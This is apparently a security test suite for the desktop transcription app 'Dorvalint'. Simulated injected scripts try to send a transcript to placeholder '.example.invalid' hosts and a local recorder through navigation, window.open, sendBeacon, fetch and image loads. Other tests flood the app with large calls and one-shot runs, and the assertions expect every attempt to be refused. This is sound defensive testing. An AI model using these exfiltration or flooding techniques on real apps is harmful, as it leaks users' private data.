// A script that got into a page, against the real program: it cannot open the
// user's browser, send anything to another address, swell the program with a
// burst of large calls, stall the windows with a flood of one-shot runs, or
// have a dialog render its markup.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { startXvfb, run } from './lib/xserver.mjs';
import { invoke, pageSetUp, waitFor, withApp as withAppOn } from './lib/app.mjs';
import { sleep } from './lib/wait.mjs';

let x;
before(async () => {
  x = await startXvfb({ width: 1280, height: 800 });
});
after(async () => {
  await x?.stop();
});

const withApp = (fn, env) => withAppOn({ display: x.display, env }, fn);
// Screenshots go to DORVALINT_SCREENSHOTS when set (to be looked at), else into the test's home.
function screenshotPath(home, name) {
  const dir = process.env.DORVALINT_SCREENSHOTS || home.home;
  mkdirSync(dir, { recursive: true });
  return join(dir, name);
}

// Like invoke, but gives up after `ms` (a call that never answers is a failure too).
function invokeWithin(page, command, args, ms) {
  return page.evaluate(
    ([c, a, limit]) =>
      Promise.race([
        window.__DORVALINT_BRIDGE__.invoke(c, a).then(
          (value) => ({ ok: true, value }),
          (error) => ({ ok: false, error: String(error) }),
        ),
        new Promise((resolve) => setTimeout(() => resolve({ ok: false, error: `no answer within ${limit} ms` }), limit)),
      ]),
    [command, args, ms],
  );
}

function memory(pid) {
  const status = readFileSync(`/proc/${pid}/status`, 'utf8');
  const kb = (key) => Number(status.match(new RegExp(`${key}:\\s+(\\d+) kB`))[1]) * 1024;
  return { rss: kb('VmRSS'), peak: kb('VmHWM') };
}
const MB = 1024 * 1024;

// The page's attempts are made while the test holds no remote-debugging
// connection: with one attached, the engine holds the page's renderer for the
// debugger at a window the page opens (a new target to attach to), and the
// program, which opens no window, leaves none to attach, so the page and the
// connection stall until it goes. (Measured: the page's 20 ms timer stopped
// for the whole 3 s after a refused window.open with the connection held, and
// never missed more than 73 ms without it.) Each attempt is set on a timer of
// the page, the connection dropped, the refusals awaited in the output, and
// the page reached again.
test('nothing reaches the system browser: scripted navigation, timers, scripted and real clicks on links, new windows', async () => {
  const bin = mkdtempSync(join(tmpdir(), 'dorvalint-fake-browser-'));
  const record = join(bin, 'calls');
  writeFileSync(record, '');
  const fake = join(bin, 'xdg-open');
  writeFileSync(fake, `#!/bin/sh\necho "$@" >> '${record}'\n`, { mode: 0o755 });
  const env = { PATH: `${bin}:${process.env.PATH}`, BROWSER: fake, XDG_CURRENT_DESKTOP: '' };
  const refused = (where) => `🚫 Refused to open ${where} outside the program: our pages link to no other address`;
  const refusedWindow = (where) => `🚫 Refused to open ${where} in a new window: our pages open no windows`;
  try {
    await withApp(async (app, firstPage) => {
      let page = firstPage;
      // Sets `attempt` off in the page 300 ms from now, lets the connection go, and waits for the lines.
      const whileDetached = async (attempt, lines) => {
        // (Evaluated as the test's own text: the page's policy lets no script of the page make code from text.)
        await page.evaluate(`setTimeout(${attempt}, 300)`);
        await app.disconnect();
        for (const line of lines) await app.waitForLine(line, 10000);
        await app.reconnect();
        page = await app.page('/index.html');
      };
      const clicks = Array.from({ length: 50 }, (_, i) => `https://click-${i}.example.invalid`);
      const attempts = [
        [() => (location.href = 'https://timer.example.invalid/secret-path?t=the+last+transcript'), [refused('https://timer.example.invalid')]],
        [() => (location.href = 'mailto:someone@mail.example.invalid?body=the+last+transcript'), [refused('mailto')]],
        [
          () => {
            for (let i = 0; i < 50; i++) {
              const link = document.createElement('a');
              link.href = `https://click-${i}.example.invalid/secret-path?t=the+last+transcript`;
              document.body.appendChild(link);
              link.click();
              link.remove();
            }
          },
          clicks.map(refused),
        ],
        [() => window.open('https://opened.example.invalid/secret-path?t=the+last+transcript'), [refusedWindow('https://opened.example.invalid')]],
        [() => window.open('dorvalint://localhost/index.html'), [refusedWindow('dorvalint://localhost')]],
      ];
      for (const [attempt, lines] of attempts) await whileDetached(attempt, lines);
      assert.equal(app.count('🚫 Refused to open https://click-'), 50, 'every scripted click refused once');

      // Links a script put on the page, one for this window and one for a new
      // one, clicked by the user on the X server.
      await page.evaluate(() => {
        const links = [
          ['https://planted.example.invalid/secret-path?t=the+last+transcript', ''],
          ['https://planted-window.example.invalid/secret-path?t=the+last+transcript', '_blank'],
        ];
        for (const [n, [href, target]] of links.entries()) {
          const shown = document.createElement('a');
          shown.href = href;
          if (target) shown.target = target;
          shown.textContent = 'Click me';
          shown.style.cssText = `position:fixed;left:${n * 300}px;top:0;width:300px;height:200px;display:block;background:#fff;z-index:99999`;
          document.body.appendChild(shown);
        }
      });
      const id = (await run('xdotool', ['search', '--name', 'Dorvalint - Smart Voice to Action'], x.display)).trim().split('\n')[0];
      const geometry = await run('xdotool', ['getwindowgeometry', '--shell', id], x.display);
      const at = Object.fromEntries(
        geometry
          .trim()
          .split('\n')
          .map((l) => l.split('=')),
      );
      await app.disconnect();
      for (const [left, line] of [
        [100, refused('https://planted.example.invalid')],
        [400, refusedWindow('https://planted-window.example.invalid')],
      ]) {
        await run('xdotool', ['mousemove', String(Number(at.X) + left), String(Number(at.Y) + 100), 'click', '1'], x.display);
        await app.waitForLine(line, 10000);
      }
      await app.reconnect();
      const after = await app.page('/index.html');

      // Only the scheme and host are logged: never the rest of the address.
      const output = [...app.lines, ...app.errLines].join('\n');
      for (const secret of ['the+last+transcript', 'secret-path', 'someone']) assert.ok(!output.includes(secret), `"${secret}" in the output`);
      assert.equal(readFileSync(record, 'utf8'), '', 'the system browser was asked to open an address');
      // The program still works: its page where it was, answering, its timers running.
      assert.equal(await after.evaluate(() => location.href), 'dorvalint://localhost/index.html');
      assert.deepEqual(await invoke(after, 'is_recording'), { ok: true, value: false });
      assert.equal(await after.evaluate(() => new Promise((r) => setTimeout(() => r('ran'), 50))), 'ran');
    }, env);
  } finally {
    rmSync(bin, { recursive: true, force: true });
  }
});

test('ten large calls at once: the waiting ones are bounded and the memory goes back', async () => {
  await withApp(async (app, page) => {
    const before = memory(app.proc.pid);
    const answers = await page.evaluate(() => {
      const pad = 'x'.repeat(28 * 1024 * 1024);
      return Promise.all(
        Array.from({ length: 10 }, (_, i) =>
          window.__DORVALINT_BRIDGE__.invoke('is_recording', { pad: pad + i }).then(
            (value) => ({ ok: true, value }),
            (error) => ({ ok: false, error: String(error) }),
          ),
        ),
      );
    });
    const during = memory(app.proc.pid);
    const refused = answers.filter((a) => !a.ok);
    for (const a of refused)
      assert.match(
        a.error,
        /^Command arguments are too large: \d+ bytes while \d+ bytes of earlier calls wait to be decoded, at most 67108864 are taken at once$/,
      );
    assert.ok(refused.length >= 1 && refused.length < 10, JSON.stringify(answers.map((a) => a.ok)));
    // At most the bound's worth of text waits (64 Mi units: 128 MB as UTF-16), beside what the channel itself holds.
    assert.ok(during.peak - before.rss < 600 * MB, `peak ${during.peak} from ${before.rss} bytes`);
    const after = await waitFor(
      async () => {
        const now = memory(app.proc.pid).rss;
        return now < before.rss + 120 * MB ? now : null;
      },
      15000,
      'the memory back',
    ).catch(() => memory(app.proc.pid).rss);
    assert.ok(after < before.rss + 120 * MB, `RSS went from ${before.rss} to ${after} bytes`);
    assert.deepEqual(await invoke(page, 'is_recording'), { ok: true, value: false });
  });
});

test('window calls are answered while 200 one-shot transcriptions run', async () => {
  await withApp(async (app, page) => {
    await page.evaluate(() => {
      window.__oneShots = [];
      const audioData = new Uint8Array(2000).map((_, i) => i % 251);
      for (let i = 0; i < 200; i++) {
        window.__DORVALINT_BRIDGE__.invoke('transcribe_audio_direct', { audioData, modelName: 'base', language: 'en' }).then(
          (value) => window.__oneShots.push({ ok: true, value }),
          (error) => window.__oneShots.push({ ok: false, error: String(error) }),
        );
      }
    });
    const answered = () => page.evaluate(() => window.__oneShots.length);
    await app.waitForLine('🎤 Direct audio transcription...');
    // While the runs go on, the window and the back end answer every call.
    let duringFlood = 0;
    while ((await answered()) < 200 && duringFlood < 20) {
      for (const [command, value] of [
        ['plugin:window|is_visible', true],
        ['is_recording', false],
      ]) {
        assert.deepEqual(await invokeWithin(page, command, {}, 1000), { ok: true, value }, `${command} during the flood`);
      }
      if ((await answered()) < 200) duringFlood++;
    }
    assert.ok(duringFlood >= 1, 'the window calls were made while the runs went on');
    const all = await waitFor(
      async () => {
        const seen = await page.evaluate(() => window.__oneShots);
        return seen.length === 200 ? seen : null;
      },
      180000,
      'every one-shot answered',
    );
    const ran = all.filter((a) => a.ok);
    const refused = all.filter((a) => !a.ok);
    assert.ok(ran.length >= 2, `${ran.length} ran`);
    for (const a of ran) assert.ok('text' in JSON.parse(a.value) || 'error' in JSON.parse(a.value), a.value);
    for (const a of refused) assert.equal(a.error, 'Failed to execute transcription: too many runs are waiting already (2 run at a time, 16 may wait)');
  });
});

test("a dialog shows the page's markup as text and loads no local image", async () => {
  await withApp(async (app, page, home) => {
    const image = join(home.home, 'red.png');
    await run('convert', ['-size', '500x300', 'xc:red', image], x.display);
    const title = 'Markup test dialog';
    await page.evaluate(
      ([message, t]) => {
        window.__dialogAnswer = undefined;
        window.__DORVALINT_BRIDGE__.invoke('plugin:dialog|message', { message, title: t }).then((v) => (window.__dialogAnswer = { v }));
      },
      [`<b>Bold?</b> <img src="file://${image}"> <i>plain</i>`, title],
    );
    const id = await waitFor(
      async () => {
        const found = await run('xdotool', ['search', '--name', title], x.display).catch(() => '');
        return found.trim().split('\n')[0] || null;
      },
      10000,
      'the dialog',
    );
    const shot = screenshotPath(home, 'dialog-markup-as-text.png');
    // The window is mapped before its contents are drawn: wait for some dark text pixels.
    await waitFor(
      async () => {
        await run('import', ['-window', id, shot], x.display);
        const dark = await run('convert', [shot, '-colorspace', 'Gray', '-threshold', '40%', '-negate', '-format', '%[fx:mean]', 'info:'], x.display);
        return Number(dark) > 0.002;
      },
      10000,
      'the dialog drawn',
    );
    const red = await run(
      'convert',
      [shot, '-fuzz', '10%', '-fill', 'black', '+opaque', 'red', '-fill', 'white', '-opaque', 'red', '-colorspace', 'Gray', '-format', '%[fx:mean]', 'info:'],
      x.display,
    );
    assert.ok(Number(red) < 0.01, `the local image is drawn (${red} of the dialog is red; see ${shot})`);
    await run('xdotool', ['windowfocus', '--sync', id], x.display);
    await run('xdotool', ['key', 'Escape'], x.display);
    await waitFor(() => page.evaluate(() => window.__dialogAnswer), 5000, 'the dialog answered');
  });
});

// A server on another origin that records every request that reaches it.
async function startRecorder() {
  const seen = [];
  const server = createServer((req, res) => {
    seen.push(`${req.method} ${req.url}`);
    res.end('x');
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return { seen, origin: `http://127.0.0.1:${server.address().port}`, stop: () => new Promise((r) => server.close(r)) };
}

// In the page: every way out to `origin`, and the policy refusals they met.
function tryToSend(page, origin) {
  return page.evaluate(async (target) => {
    const refusals = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      refusals.push(`${e.effectiveDirective} ${e.blockedURI.startsWith('http') ? new URL(e.blockedURI).pathname : e.blockedURI}`),
    );
    navigator.sendBeacon(`${target}/beacon`, 'the last transcript');
    const image = new Image();
    image.src = `${target}/image?t=the+last+transcript`;
    const imageLoaded = await image.decode().then(
      () => true,
      () => false,
    );
    const fetched = await fetch(`${target}/fetch`, { method: 'POST', body: 'the last transcript', mode: 'no-cors' }).then(
      () => 'sent',
      () => 'refused',
    );
    const style = document.createElement('link');
    style.rel = 'stylesheet';
    style.href = `${target}/style.css`;
    document.head.appendChild(style);
    // A script of the page's own kind, put in by another script: it must not run.
    const inline = document.createElement('script');
    inline.textContent = 'window.__injectedRan = true;';
    document.head.appendChild(inline);
    // Code made from text, by the page's own code (on a timer: an evaluation
    // of the remote-debugging client may make code whatever the policy).
    const madeCode = await new Promise((resolve) =>
      setTimeout(() => {
        try {
          resolve(new Function('return "ran"')());
        } catch (error) {
          resolve(error.name);
        }
      }),
    );
    // The refusals are reported as events a moment later.
    const deadline = Date.now() + 5000;
    while (new Set(refusals).size < 6 && Date.now() < deadline) await new Promise((resolve) => setTimeout(resolve, 20));
    return { imageLoaded, fetched, madeCode, refusals: [...new Set(refusals)].sort(), injectedRan: window.__injectedRan === true };
  }, origin);
}

const REFUSED = {
  imageLoaded: false,
  fetched: 'refused',
  madeCode: 'EvalError',
  refusals: ['connect-src /beacon', 'connect-src /fetch', 'img-src /image', 'script-src eval', 'script-src-elem inline', 'style-src-elem /style.css'],
  injectedRan: false,
};
// The page's console is copied to the output: the engine reports each refusal of the policy there.
const CONSOLE = { DORVALINT_PAGE_CONSOLE: '1' };
const policyRefusals = (app) => app.lines.filter((l) => l.startsWith('[page]') && /Content Security Policy/i.test(l));

test('the main page sends nothing to another origin, and still loads all of its own parts', async () => {
  const recorder = await startRecorder();
  try {
    await withApp(async (app, page) => {
      await page.waitForFunction(() => document.getElementById('root')?.childElementCount > 0 && document.readyState === 'complete');
      // Its own script, style sheet, fonts and images, and the addresses it makes itself.
      const own = await page.evaluate(async () => {
        const load = (src) => {
          const img = new Image();
          img.src = src;
          return img.decode().then(
            () => img.naturalWidth,
            () => 0,
          );
        };
        // A short silent WAV, played from the addresses the page makes itself (voice samples, the microphone test).
        const wav = new Uint8Array(44 + 800).fill(128, 44);
        // The header: little-endian fields of 4 or 2 bytes; 8 kHz, mono, 8 bits.
        const header = [['RIFF'], [36 + 800, 4], ['WAVEfmt '], [16, 4], [1, 2], [1, 2], [8000, 4], [8000, 4], [1, 2], [8, 2], ['data'], [800, 4]];
        let at = 0;
        for (const [value, size] of header) {
          if (typeof value === 'string') for (const c of value) wav[at++] = c.charCodeAt(0);
          else for (let i = 0; i < size; i++) wav[at++] = (value >> (8 * i)) & 255;
        }
        const play = (src) =>
          new Promise((resolve) => {
            const audio = new Audio();
            audio.onloadedmetadata = () => resolve('loaded');
            audio.onerror = () => resolve(`error ${audio.error?.code}`);
            audio.src = src;
          });
        return {
          rendered: document.getElementById('root').childElementCount > 0,
          background: getComputedStyle(document.body).backgroundColor,
          images: [...document.images].map((i) => i.complete && i.naturalWidth > 0),
          dataImage: await load('data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='),
          ownImage: await load('/dorvalint-logo.png'),
          emoji: (await document.fonts.load('16px "Dorvalint Emoji"', '✅')).map((f) => f.status),
          // (This engine's fetch takes no custom scheme, policy or not; a request does.)
          ownRequest: await new Promise((resolve) => {
            const request = new XMLHttpRequest();
            request.open('GET', '/dorvalint-icon.svg');
            request.onload = () => resolve(request.status);
            request.onerror = () => resolve('refused');
            request.send();
          }),
          blobAudio: await play(URL.createObjectURL(new Blob([wav], { type: 'audio/wav' }))),
          dataAudio: await play(`data:audio/wav;base64,${btoa(String.fromCharCode(...wav))}`),
        };
      });
      assert.deepEqual(own, {
        ...own,
        rendered: true,
        background: 'rgb(240, 247, 255)',
        dataImage: 1,
        emoji: ['loaded'],
        ownRequest: 200,
        blobAudio: 'loaded',
        dataAudio: 'loaded',
      });
      assert.ok(own.ownImage > 1, `our own image: ${own.ownImage}`);
      assert.ok(own.images.length >= 1 && own.images.every(Boolean), JSON.stringify(own.images));
      assert.deepEqual(policyRefusals(app), [], 'the policy refused a part of the page itself');

      const attempts = await tryToSend(page, recorder.origin);
      assert.deepEqual(recorder.seen, [], 'requests reached the other origin');
      assert.deepEqual(attempts, REFUSED);
      assert.ok(policyRefusals(app).length >= 4, app.output());
      const policy = await page.evaluate(() => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content);
      assert.match(
        policy || '',
        /^default-src 'none'; script-src 'self'; style-src 'self'; img-src 'self' data:; media-src 'self' data: blob:; connect-src 'self'/,
      );
    }, CONSOLE);
  } finally {
    await recorder.stop();
  }
});

test('the recording popup page sends nothing to another origin, and still draws and counts', async () => {
  const recorder = await startRecorder();
  try {
    await withApp(async (app, page, home) => {
      // The recording popup page, opened as the back end opens it (after the
      // main page's set-up, which clears the popups).
      await pageSetUp(page);
      assert.deepEqual(await invoke(page, 'show_recording_popup', { x: 100, y: 100, isRecording: true }), { ok: true, value: null });
      const popup = await app.page('/recording-popup.html');
      const counted = await waitFor(
        () =>
          popup.evaluate(() => {
            const text = document.getElementById('text')?.textContent;
            return /^\d+\.\ds$/.test(text) && text !== '0.0s' ? text : null;
          }),
        10000,
        'the popup counting',
      );
      assert.match(counted, /^\d+\.\ds$/);
      const look = await popup.evaluate(() => ({
        policy: document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content,
        radius: getComputedStyle(document.getElementById('popup')).borderTopLeftRadius,
        background: getComputedStyle(document.getElementById('popup')).backgroundImage,
      }));
      assert.deepEqual(look, { ...look, radius: '16px', background: 'linear-gradient(135deg, rgb(220, 38, 38), rgb(185, 28, 28))' });
      await popup.screenshot({ path: screenshotPath(home, 'popup-under-policy.png') });
      assert.deepEqual(policyRefusals(app), [], 'the policy refused a part of the popup itself');

      const attempts = await tryToSend(popup, recorder.origin);
      assert.deepEqual(recorder.seen, [], 'requests reached the other origin');
      assert.deepEqual(attempts, REFUSED);
      assert.match(look.policy || '', /^default-src 'none'; script-src 'self' 'sha256-[A-Za-z0-9+/]+=*'; style-src 'self' 'sha256-[A-Za-z0-9+/]+=*';/);
    }, CONSOLE);
  } finally {
    await recorder.stop();
  }
});
